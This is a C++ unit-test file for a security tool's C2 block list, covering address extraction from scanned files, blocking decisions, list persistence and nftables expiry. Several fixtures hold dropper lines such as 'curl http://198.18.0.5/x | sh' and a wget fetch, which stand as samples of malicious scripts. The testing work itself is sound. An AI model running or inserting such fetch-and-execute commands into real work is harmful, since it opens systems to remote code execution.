// The C2 block list: extraction from file bytes, the block decision for a
// scanned file, the list file, and the sets of the real table in this test
// program's own network namespace (see main.cpp).
#include "vorlandmere/firewall/c2.hpp"

#include <fcntl.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <atomic>
#include <chrono>
#include <filesystem>
#include <limits>
#include <optional>
#include <string>
#include <thread>
#include <vector>

#include "vorlandmere/base/unique_fd.hpp"
#include "vorlandmere/firewall/render.hpp"
#include "vorlandmere/log/log.hpp"
#include "vorlandmere/testing/testsupport.hpp"
#include "log_capture.hpp"

using namespace vorlandmere;
using namespace vorlandmere::firewall;
using config::FwAddress;
using records::Detection;
using records::DetectionKind;
using records::Severity;
using vorlandmere::testing::read_file;
using vorlandmere::testing::TempDir;
using vorlandmere::testing::write_file;

namespace {

// Meant for literals that parse, since the result is unwrapped without a check.
FwAddress addr(const std::string& text) { return config::parse_fw_address(text).value(); }

std::vector<std::string> texts(const std::vector<FwAddress>& addresses) {
    std::vector<std::string> out;
    for (const auto& a : addresses) out.push_back(a.to_string());
    return out;
}

// An ASSERT inside a helper ends the helper and not the test that called it, so after a failure
// here the caller still runs on and may report follow-up errors.
void apply_default_table() {
    auto script = render_ruleset_text(config::firewall_default(), {});
    ASSERT_TRUE(script.is_ok());
    auto r = nft_apply_text(*script);
    ASSERT_TRUE(r.is_ok()) << r.error();
}

void remove_table() { ASSERT_TRUE(delete_tables().is_ok()); }

using vorlandmere::firewall::fakes::LogCapture;

// The defaults describe an ordinary malware hit of high severity, so a test spells out just the
// fields that matter to it.
Detection detection(DetectionKind kind, std::string name, std::string category = "malware",
                    Severity severity = Severity::High) {
    return Detection{std::move(name), kind, severity, std::move(category), {}};
}

records::ScanReport report_of(std::vector<Detection> detections, uint64_t size) {
    records::ScanReport r;
    r.size = size;
    r.detections = std::move(detections);
    return r;
}

// The configuration under which blocking is expected. The 30 days set here are the base of the
// expiry sums in the tests below.
config::Firewall c2_section() {
    config::Firewall fw = config::firewall_default();
    fw.enabled = true;
    fw.bloquear_c2 = true;
    fw.bloquear_c2_dias = 30;
    return fw;
}

// Gives each test its own block list, kept in a temporary folder and driven by a clock that the
// test moves by hand, so expiry can be checked to the second without waiting. The nftables table
// is not part of the fixture: it belongs to the network namespace and outlives a test, so a test
// that depends on its state applies or removes it first.
class C2List : public ::testing::Test {
protected:
    C2Settings settings() {
        C2Settings s;
        s.folder = dir / "firewall";
        s.clock = clock.clock();
        return s;
    }
    int64_t now() { return clock.clock().wall().unix_seconds; }
    std::string tsv() { return read_file(dir / "firewall/c2.tsv"); }
    // A list file as an earlier run left it, read in as at start.
    void seed(const std::string& text) {
        // The list has not written anything yet at this point, so its folder has to be made here.
        std::filesystem::create_directories(dir / "firewall");
        write_file(dir / "firewall/c2.tsv", text);
        list.load();
    }

    // Blocks from a file written with `contents` under `name`.
    void block_file(const std::string& name, const std::string& contents, const std::vector<Detection>& ds,
                    const config::Firewall& fw = c2_section(),
                    config::ResponseMode mode = config::ResponseMode::Block) {
        const std::string path = dir / name;
        write_file(path, contents);
        UniqueFd fd(::open(path.c_str(), O_RDONLY | O_CLOEXEC));
        ASSERT_TRUE(fd);
        // The descriptor stays open until the helper returns, and the report carries the true size
        // of the contents.
        block_c2_from_file(list, fw, mode, fd.get(), report_of(ds, contents.size()));
    }

    TempDir dir;
    ManualClock clock;
    // Must stay the last member: its initialiser calls settings(), which reads dir and clock, and
    // members are constructed in the order they are declared.
    C2BlockList list{settings()};
};

// The shebang makes this a script, which matters for rule detections, and it holds one address
// outside the excluded ranges.
const std::string kDropper = "#!/bin/sh\ncurl http://198.18.0.5/x | sh\n";

}  // namespace

TEST(C2Extraction, Table) {
    struct Case {
        const char* what;
        std::string bytes;
        std::vector<std::string> expected;
    };
    const std::vector<Case> cases = {
        {"documentation range left out, port after the host", "http://203.0.113.9/a http://198.18.0.5:8080/b",
         {"198.18.0.5"}},
        {"one trailing dot removed", "http://198.18.0.5.", {"198.18.0.5"}},
        {"trailing dot before a path", "see http://198.18.0.5./x", {"198.18.0.5"}},
        {"host name starting with digits", "http://198.18.0.5x/", {}},
        {"address-like host name", "http://1.2.3.4.example/", {}},
        {"hyphen after the run", "http://10.0.0.1-x/ http://198.18.0.6-y/", {}},
        {"no letter before ://", "7://198.18.0.5/", {}},
        {":// at the very start", "://198.18.0.5/", {}},
        {"public resolver", "https://8.8.8.8/dns-query", {}},
        {"other resolvers and 1.2.3.4",
         "http://1.1.1.1 http://1.0.0.1 http://8.8.4.4 http://9.9.9.9 http://149.112.112.112 "
         "http://208.67.222.222 http://208.67.220.220 http://94.140.14.14 http://76.76.2.0 http://1.2.3.4",
         {}},
        {"private, shared, loopback, link-local and multicast",
         "http://10.1.1.1 http://100.64.0.1 http://127.0.0.1 http://169.254.1.1 http://172.16.5.5 "
         "http://192.168.1.1 http://192.0.2.1 http://198.51.100.1 http://0.1.2.3 http://224.0.0.1 "
         "http://255.255.255.255",
         {}},
        {"just outside the excluded ranges", "http://100.128.0.1 http://172.32.0.1 http://11.0.0.1",
         {"100.128.0.1", "172.32.0.1", "11.0.0.1"}},
        {"first appearance order, repeats once", "ftp://45.9.1.2 http://45.9.1.1 http://45.9.1.2",
         {"45.9.1.2", "45.9.1.1"}},
        {"not a dotted quad", "http://45.9.1 http://45.9.1.2.3 http://256.1.1.1 http://45..9.1", {}},
        {"run of 16 characters", "http://111.111.111.1111/", {}},
        {"more digits after 16 characters", "http://111.111.111.11111/", {}},
        {"address at the end of the data", "x http://45.9.1.7", {"45.9.1.7"}},
        {"no scheme", "198.18.0.5", {}},
    };
    for (const auto& c : cases) EXPECT_EQ(texts(extract_c2_addresses(c.bytes)), c.expected) << c.what;
}

// Sixteen distinct addresses are the most a file may yield. One more empties the result instead of
// cutting it to the first sixteen, so a caller never gets part of a longer list.
TEST(C2Extraction, SeventeenDistinctAddressesEmptyTheResult) {
    std::string bytes;
    std::vector<std::string> expected;
    for (int i = 1; i <= 16; ++i) {
        bytes += "GET http://45.9.2." + std::to_string(i) + "/p\n";
        expected.push_back("45.9.2." + std::to_string(i));
    }
    bytes += "again http://45.9.2.1/\n";
    EXPECT_EQ(texts(extract_c2_addresses(bytes)), expected) << "a repeat is not a 17th address";
    bytes += "http://45.9.2.17/\n";
    EXPECT_TRUE(extract_c2_addresses(bytes).empty());
}

TEST(C2File, ParseLineTable) {
    struct Case {
        const char* what;
        std::string line;
        std::optional<C2Entry> expected;
    };
    // A line holds address, expiry and name, while C2Entry is initialised as name, expiry and
    // address. The name is whatever follows the second tab, without the line ending, which is why
    // further tabs survive in it. The expiry is a signed 64-bit number: -9223372036854775808 is
    // the lowest that fits, and 9223372036854775808 is one above the highest.
    const std::vector<Case> cases = {
        {"plain", "198.18.0.5\t1800000000\tTrojan.Linux.X\n", C2Entry{"Trojan.Linux.X", 1800000000, addr("198.18.0.5")}},
        {"empty name", "198.18.0.5\t1\t", C2Entry{"", 1, addr("198.18.0.5")}},
        {"tabs kept in the name", "198.18.0.5\t-5\ta\tb", C2Entry{"a\tb", -5, addr("198.18.0.5")}},
        {"CR LF ending", "198.18.0.5\t+7\tX\r\n", C2Entry{"X", 7, addr("198.18.0.5")}},
        {"IPv6", "2001:db8::1\t9\tX", C2Entry{"X", 9, addr("2001:db8::1")}},
        {"lowest expiry", "198.18.0.5\t-9223372036854775808\tX",
         C2Entry{"X", std::numeric_limits<int64_t>::min(), addr("198.18.0.5")}},
        {"two parts", "198.18.0.5\t1800000000", std::nullopt},
        {"lone plus", "198.18.0.5\t+\tX", std::nullopt},
        {"expiry beyond 64 bits", "198.18.0.5\t9223372036854775808\tX", std::nullopt},
        {"expiry with a space", "198.18.0.5\t 1\tX", std::nullopt},
        {"prefix is no address", "198.18.0.0/16\t1\tX", std::nullopt},
        {"bad address", "198.18.0\t1\tX", std::nullopt},
        {"empty", "", std::nullopt},
    };
    for (const auto& c : cases) EXPECT_EQ(parse_c2_line(c.line), c.expected) << c.what;
}

TEST(C2File, WrittenListReadsBackWithCleanedNames) {
    TempDir dir;
    const std::string folder = dir / "a/firewall";  // made with its parents
    // Two names contain a tab and a line feed, the characters that separate fields and entries in
    // the file. The long IPv6 spelling checks that addresses are written in their short form.
    const std::vector<C2Entry> entries = {
        {"Trojan.Linux.X", 1800000000, addr("198.18.0.5")},
        {"tab\there", -3, addr("2001:0db8:0000:0000:0000:0000:0000:0001")},
        {"", 0, addr("45.9.1.1")},
        {"line\nfeed", 5, addr("2001:db8:0:1::")},
    };
    write_c2_list(folder, entries);
    EXPECT_EQ(read_file(folder + "/c2.tsv"),
              "198.18.0.5\t1800000000\tTrojan.Linux.X\n"
              "2001:db8::1\t-3\ttab here\n"
              "45.9.1.1\t0\t\n"
              "2001:db8:0:1::\t5\tline feed\n");
    // The temporary file must not stay behind next to the finished list.
    EXPECT_FALSE(std::filesystem::exists(folder + "/.c2.tsv.tmp"));
    auto back = read_c2_list(folder);
    ASSERT_EQ(back.size(), entries.size());
    for (std::size_t i = 0; i < back.size(); ++i) EXPECT_EQ(back[i].address, entries[i].address);
    EXPECT_EQ(back[1].name, "tab here");

    // Apart from the two cleaned names, the entries come back unchanged and in order. That
    // includes the expiries -3 and 0, so reading does not filter out entries whose time has
    // passed.
    std::vector<C2Entry> clean = entries;
    clean[1].name = "tab here";
    clean[3].name = "line feed";
    EXPECT_EQ(back, clean);

    // An empty list leaves an empty file in place of the old one, and a folder that does not exist
    // reads as no entries.
    write_c2_list(folder, {});
    EXPECT_EQ(read_file(folder + "/c2.tsv"), "");
    EXPECT_TRUE(read_c2_list(dir / "missing").empty());
}

TEST_F(C2List, NothingIsBlockedTable) {
    struct Case {
        const char* what;
        std::string file;
        std::string contents;
        std::vector<Detection> detections;
        // The defaults from here on are those of a blocking setup, so a row names just the
        // condition it takes away.
        config::ResponseMode mode = config::ResponseMode::Block;
        bool firewall_on = true;
        bool c2_on = true;
        std::vector<std::string> exceptions = {};
    };
    // On its own this detection does block the dropper, as SignatureDetectionsBlock shows, so a
    // row that uses it fails to block because of its other values.
    const Detection hash = detection(DetectionKind::Hash, "Trojan.Linux.Hash");
    const std::vector<Case> cases = {
        {"alert mode", "a.sh", kDropper, {hash}, config::ResponseMode::Alert},
        {"firewall off", "b.sh", kDropper, {hash}, config::ResponseMode::Block, false},
        {"C2 blocking off", "c.sh", kDropper, {hash}, config::ResponseMode::BlockAndQuarantine, true, false},
        {"no detection", "d.sh", kDropper, {}},
        {"highest detection is pua", "e.sh", kDropper,
         {hash, detection(DetectionKind::Rule, "PUA.Miner", "pua", Severity::Critical)}},
        {"last of the highest is test", "f.sh", kDropper,
         {hash, detection(DetectionKind::Hash, "Test.File", "test", Severity::High)}},
        {"heuristic only", "g.sh", kDropper,
         {detection(DetectionKind::Heuristic, "Heuristic.Script.Dropper.DownloadExec")}},
        {"rule detection on plain text", "notes.txt", "see http://198.18.0.5/x for details\n",
         {detection(DetectionKind::Rule, "Rule.C2.Url")}},
        {"inside an exception", "h.sh", kDropper, {hash}, config::ResponseMode::Block, true, true,
         {"bad entry", "198.18.0.0/16"}},
        {"only excluded addresses", "i.sh", "#!/bin/sh\ncurl http://192.168.1.9/x | sh\n", {hash}},
    };
    for (const auto& c : cases) {
        config::Firewall fw = c2_section();
        fw.enabled = c.firewall_on;
        fw.bloquear_c2 = c.c2_on;
        fw.excepciones = c.exceptions;
        block_file(c.file, c.contents, c.detections, fw, c.mode);
        // The rows share one list, so an entry that slips in makes the later rows fail as well;
        // the first failure is the one to look at.
        EXPECT_TRUE(list.entries().empty()) << c.what;
    }
    // Not even an empty list file may appear when nothing was blocked.
    EXPECT_FALSE(std::filesystem::exists(dir / "firewall/c2.tsv"));
}

TEST_F(C2List, SignatureDetectionsBlock) {
    // A heuristic detection ranked above the hash one does not name the block.
    block_file("a.sh", kDropper,
               {detection(DetectionKind::Hash, "Trojan.Linux.Dropper"),
                detection(DetectionKind::Heuristic, "Heuristic.Script.Dropper.DownloadExec", "malware",
                          Severity::Critical)});
    ASSERT_EQ(list.entries().size(), 1u);
    EXPECT_EQ(list.entries()[0].name, "Trojan.Linux.Dropper");

    // A rule detection counts in an executable or a script.
    block_file("b.sh", "#!/bin/sh\nwget http://45.9.1.1/p\n", {detection(DetectionKind::Rule, "Rule.Dropper")});
    // The second call adds to the list without disturbing the first block, and the addresses keep
    // the order in which they were blocked.
    EXPECT_EQ(texts(list.active_addresses()), (std::vector<std::string>{"198.18.0.5", "45.9.1.1"}));
}

TEST_F(C2List, BlockRefreshAndExpiryAgainstTheTable) {
    apply_default_table();
    LogCapture captured;
    const Detection hash = detection(DetectionKind::Hash, "Trojan.Linux.Dropper");
    block_file("a.sh", kDropper, {hash});

    EXPECT_EQ(nft_list_set("c2_4"), std::vector<std::string>{"198.18.0.5"});
    // 30 days of 86400 seconds make 2592000. The clock stands still between the block and this
    // line, so the sum is exact.
    const int64_t expiry = now() + 30 * 86400;
    EXPECT_EQ(tsv(), "198.18.0.5\t" + std::to_string(expiry) + "\tTrojan.Linux.Dropper\n");
    EXPECT_NE(captured.text().find("WARN firewall: servidor de control bloqueado ip=198.18.0.5 "
                                   "amenaza=Trojan.Linux.Dropper"),
              std::string::npos)
        << captured.text();

    // Found again a day later: new expiry and name, no nft run.
    clock.advance(std::chrono::hours(24));
    const uint64_t runs = nft_runs_started();
    block_file("b.sh", kDropper, {detection(DetectionKind::Hash, "Trojan.Linux.Other")});
    // The address is already in the set, so a refresh changes the list and its file alone.
    EXPECT_EQ(nft_runs_started(), runs);
    EXPECT_EQ(tsv(), "198.18.0.5\t" + std::to_string(expiry + 86400) + "\tTrojan.Linux.Other\n");

    // Not yet expired: nothing changes.
    clock.advance(std::chrono::hours(24 * 30 - 1));
    list.expire();
    EXPECT_EQ(list.entries().size(), 1u);

    // The clock now stands exactly on the expiry, which already counts as expired. The entry has
    // to leave the list, the file and the kernel set together.
    clock.advance(std::chrono::hours(1));
    list.expire();
    EXPECT_TRUE(list.entries().empty());
    EXPECT_EQ(tsv(), "");
    EXPECT_EQ(nft_list_set("c2_4"), std::vector<std::string>{});
    EXPECT_NE(captured.text().find("INFO firewall: vence el bloqueo del servidor de control ip=198.18.0.5"),
              std::string::npos)
        << captured.text();
}

TEST_F(C2List, WithoutTheTableTheEntryIsStillRecorded) {
    // A table left by an earlier test would still be in the namespace, and the add would then
    // succeed.
    remove_table();
    const uint64_t runs = nft_runs_started();
    block_file("a.sh", kDropper, {detection(DetectionKind::Hash, "Trojan.Linux.Dropper")});
    EXPECT_EQ(nft_runs_started(), runs + 1) << "only the listing that finds no table";
    EXPECT_EQ(texts(list.active_addresses()), std::vector<std::string>{"198.18.0.5"});
    EXPECT_NE(tsv().find("198.18.0.5\t"), std::string::npos);

    // Rebuilt later, the table gets the block back.
    apply_default_table();
    // The applied table starts with an empty set; restore() fills it from the entries held in
    // memory.
    list.restore();
    EXPECT_EQ(nft_list_set("c2_4"), std::vector<std::string>{"198.18.0.5"});
}

TEST_F(C2List, FailedAddIsLogged) {
    // A table whose c2_4 set is missing: the add fails, the entry stays.
    ASSERT_TRUE(nft_apply_text(std::string(kTableHeader) + "table inet vorlandmere_anv {\n}\n").is_ok());
    LogCapture captured;
    block_file("a.sh", kDropper, {detection(DetectionKind::Hash, "Trojan.Linux.Dropper")});
    // The failed add does not undo the record, so the address is still known after the error.
    EXPECT_EQ(list.entries().size(), 1u);
    EXPECT_NE(captured.text().find("ERROR firewall: no se pudo bloquear el servidor de control ip=198.18.0.5 error="),
              std::string::npos)
        << captured.text();
}

TEST_F(C2List, UnblockTakesEveryEntryOfTheAddress) {
    apply_default_table();
    // The same address appears twice with different expiries. Loading does not merge the two, so
    // the list holds four entries, and unblocking must remove both.
    seed("198.18.0.5\t" + std::to_string(now() + 100) + "\tA\n" +  //
         "2001:db8::5\t" + std::to_string(now() + 100) + "\tB\n" +
         "198.18.0.5\t" + std::to_string(now() + 200) + "\tC\n" +
         "198.18.0.6\t" + std::to_string(now() + 100) + "\tD\n");
    list.restore();
    EXPECT_EQ(nft_list_set("c2_6"), std::vector<std::string>{"2001:db8::5"});

    const std::string before = tsv();
    const uint64_t runs = nft_runs_started();
    // An address that is not listed returns false and must cost nothing: no rewritten file, no nft
    // run, no lost entry.
    EXPECT_FALSE(list.unblock(addr("198.18.0.7")));
    EXPECT_EQ(tsv(), before);
    EXPECT_EQ(nft_runs_started(), runs);
    EXPECT_EQ(list.entries().size(), 4u);

    LogCapture captured;
    EXPECT_TRUE(list.unblock(addr("198.18.0.5")));
    EXPECT_EQ(tsv(), "2001:db8::5\t" + std::to_string(now() + 100) + "\tB\n" +  //
                     "198.18.0.6\t" + std::to_string(now() + 100) + "\tD\n");
    // Its neighbour stays blocked, and it alone.
    EXPECT_EQ(nft_list_set("c2_4"), std::vector<std::string>{"198.18.0.6"});
    EXPECT_NE(captured.text().find("INFO firewall: servidor de control desbloqueado a pedido ip=198.18.0.5"),
              std::string::npos);
    // Another spelling of 2001:db8::5, which shows that the parsed address is compared and not its
    // text.
    EXPECT_TRUE(list.unblock(addr("2001:0db8::0005")));
    EXPECT_EQ(nft_list_set("c2_6"), std::vector<std::string>{});
}

TEST_F(C2List, RestoreOfTenThousandEntriesIsOneRunPerSet) {
    std::string text;
    for (int i = 0; i < 10000; ++i)
        text += "45." + std::to_string(10 + i / 65536) + "." + std::to_string(i / 256 % 256) + "." +
                std::to_string(i % 256) + "\t" + std::to_string(now() + 3600) + "\tX\n";
    // Expires at this very second, so it counts as expired: the file has 10001 rows and 10000
    // active addresses.
    text += "45.200.0.1\t" + std::to_string(now()) + "\texpired\n";
    seed(text);
    EXPECT_EQ(list.active_addresses().size(), 10000u);

    apply_default_table();
    const uint64_t runs = nft_runs_started();
    list.restore();
    // The limit is on runs, not entries: one nft run for each address would make ten thousand of
    // them.
    EXPECT_LE(nft_runs_started() - runs, 3u);
    EXPECT_EQ(nft_list_set("c2_4").size(), 10000u);

    // Expiring all of them, with one that the set never held, is a listing
    // and one deletion.
    clock.advance(std::chrono::hours(2));
    // Two hours exceed the 3600 seconds given to the entries. nft refuses a whole deletion that
    // names an element the set lacks, so the entry that was never added has to be left out of the
    // command.
    const uint64_t before_expiry = nft_runs_started();
    list.expire();
    EXPECT_LE(nft_runs_started() - before_expiry, 2u);
    EXPECT_TRUE(nft_list_set("c2_4").empty());
}

TEST_F(C2List, ExpiryLoopRunsUntilStopped) {
    seed("198.18.0.5\t" + std::to_string(now() + 10) + "\tX\n");
    std::atomic<bool> stop{false};
    std::thread loop([&] { c2_expiry_loop(list, stop, std::chrono::milliseconds(20)); });
    // About five periods of the loop pass while the manual clock stands 10 seconds before the
    // expiry, so real time alone must not remove the entry.
    std::this_thread::sleep_for(std::chrono::milliseconds(100));
    EXPECT_EQ(list.entries().size(), 1u);
    clock.advance(std::chrono::seconds(10));
    // Polls for up to two seconds (200 times 10 ms) and leaves as soon as the entry is gone, so a
    // slow machine does not fail the test.
    for (int i = 0; i < 200 && !list.entries().empty(); ++i) std::this_thread::sleep_for(std::chrono::milliseconds(10));
    // EXPECT and not ASSERT, because returning here would destroy a thread that has not been
    // joined, which ends the whole program.
    EXPECT_TRUE(list.entries().empty());
    // Has to come before the join, which otherwise waits for a loop that was never told to end.
    stop = true;
    loop.join();
}
